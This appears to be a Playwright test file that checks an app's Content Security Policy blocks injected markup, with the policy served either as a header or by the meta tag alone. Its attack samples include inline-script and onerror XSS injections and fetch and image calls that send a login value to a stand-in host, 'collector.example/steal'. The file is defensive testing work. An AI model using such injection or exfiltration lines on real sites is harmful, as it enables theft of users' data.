// The second wall behind the sanitiser: markup that reaches the running app some other way runs nothing and
// sends nothing out, under the policy as the demo server sends it and under the page's own meta tag alone,
// which is all a phone has.
import { type Page, expect, test } from './fixtures';
import { openApp } from './helpers';
import { watchPolicyViolations } from './policy-violations';

type Ran = { __ran: string[] };

const ATTACKS = [
  {
    what: 'an inline script',
    directive: 'script-src-elem',
    blocked: 'inline',
    inject: () => {
      // A contextual fragment runs its scripts when inserted, as innerHTML does not.
      document.body.append(document.createRange().createContextualFragment(`<script>window.__ran.push('script')</script>`));
    },
  },
  {
    what: 'an onerror handler',
    directive: 'script-src-attr',
    blocked: 'inline',
    inject: () => {
      const box = document.createElement('div');
      box.innerHTML = `<img src="data:image/png;base64,AAAA" onerror="window.__ran.push('onerror')">`;
      document.body.append(box);
    },
  },
  {
    what: 'a fetch to another origin',
    directive: 'connect-src',
    blocked: 'https://collector.example/steal',
    inject: () => {
      void fetch('https://collector.example/steal?login=demo').then(() => (window as unknown as Ran).__ran.push('fetch'));
    },
  },
  {
    what: 'a picture of another origin',
    directive: 'img-src',
    blocked: 'https://collector.example/pixel.png',
    inject: () => {
      const img = new Image();
      img.onload = () => (window as unknown as Ran).__ran.push('picture');
      img.src = 'https://collector.example/pixel.png?login=demo';
      document.body.append(img);
    },
  },
];

/** Strips the header from the app's page, so only its meta tag holds the policy, as on a phone. */
async function metaOnly(page: Page): Promise<void> {
  await page.route('**/*', async (route) => {
    if (route.request().resourceType() !== 'document') return route.fallback();
    const reply = await route.fetch();
    const headers = { ...reply.headers() };
    delete headers['content-security-policy'];
    await route.fulfill({ response: reply, headers });
  });
}

for (const served of ['with the header', 'with the meta tag alone']) {
  test(`markup that goes around the sanitiser is blocked, ${served}`, async ({ page, net }) => {
    if (served !== 'with the header') await metaOnly(page);
    // What left for the other origin, and why it failed: the policy stops it before any name is looked up.
    const outside: string[] = [];
    page.on('requestfinished', (r) => {
      if (new URL(r.url()).hostname === 'collector.example') outside.push(`${r.url()} answered`);
    });
    page.on('requestfailed', (r) => {
      if (new URL(r.url()).hostname === 'collector.example') outside.push(`${r.url()} ${r.failure()?.errorText}`);
    });
    const seen = await watchPolicyViolations(page);
    const reply = page.waitForResponse((r) => r.request().resourceType() === 'document');
    await openApp(page, /\/select-lang$/);
    expect((await reply).headers()['content-security-policy'] === undefined).toBe(served !== 'with the header');
    await expect(page.locator('app-app-lang-selector')).toBeVisible();
    // The app itself ran under the policy without a complaint.
    expect(seen).toEqual([]);

    // What the attacks provoke: the browser's refusals in the console, the blocked requests, the broken picture.
    net.expect(
      { console: /violates the (following|document's) Content Security Policy/ },
      { console: /Failed to fetch/ },
      { url: 'collector.example' },
      { url: /^data:image\/png/ },
    );
    await page.evaluate(() => ((window as unknown as Ran).__ran = []));
    for (const attack of ATTACKS) {
      await page.evaluate(attack.inject);
      await expect
        .poll(() => seen.map((v) => [v.directive, v.blocked.split('?')[0]]), { message: attack.what })
        .toContainEqual([attack.directive, attack.blocked]);
    }
    expect(await page.evaluate(() => (window as unknown as Ran).__ran)).toEqual([]);
    // Chromium names the reason so for a fetch, and "csp" for a picture.
    expect(outside.filter((r) => !/ (net::ERR_BLOCKED_BY_CSP|csp)$/.test(r))).toEqual([]);
  });
}
